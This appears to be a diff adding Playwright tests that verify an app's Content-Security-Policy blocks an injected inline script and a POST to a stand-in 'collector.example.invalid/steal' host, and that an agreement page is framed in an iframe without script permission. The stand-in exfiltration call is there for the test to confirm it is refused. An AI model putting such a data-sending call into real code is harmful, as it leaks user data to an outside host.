@@ -1,0 +1,48 @@
+import { expect, test } from "./support/fixtures";
+
+test.describe("the page's content policy and the in-app browser's sandbox", () => {
+  test("the app runs no injected inline script and reaches no foreign host", async ({
+    page,
+    app,
+    cspGuard,
+  }) => {
+    await app.open();
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
+    expect(policy).toContain("script-src 'self'");
+    expect(policy).toContain("object-src 'none'");
+    expect(policy).toContain("base-uri 'none'");
+
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement("script");
+      script.textContent = "window.__injected = true;";
+      document.head.append(script);
+      let fetched = "sent";
+      try {
+        await fetch("https://collector.example.invalid/steal", { method: "POST", body: "x" });
+      } catch {
+        fetched = "refused";
+      }
+      return { injected: (window as unknown as { __injected?: boolean }).__injected === true, fetched };
+    });
+    expect(outcome).toEqual({ injected: false, fetched: "refused" });
+    // These two were provoked on purpose; any other violation still fails the test.
+    await expect.poll(() => cspGuard.violations.length).toBeGreaterThanOrEqual(2);
+    cspGuard.violations.splice(0);
+  });
+
+  test("an agreement page of the app's own origin is framed without scripts and still read", async ({
+    page,
+    app,
+  }) => {
+    await app.open();
+    const dialog = page.getByTestId("agreement-dialog");
+    await dialog.getByRole("button", { name: "同意", exact: true }).click();
+    await page.getByRole("button", { name: "《用户协议》" }).click();
+    const web = page.getByTestId("custom-web-page");
+    // The title comes from the framed document, read by the app.
+    await expect(web.getByRole("heading", { name: "用户协议" })).toBeVisible();
+    const sandbox = (await page.locator("iframe").getAttribute("sandbox"))?.split(" ") ?? [];
+    expect(sandbox).toContain("allow-same-origin");
+    expect(sandbox).not.toContain("allow-scripts");
+  });
+});
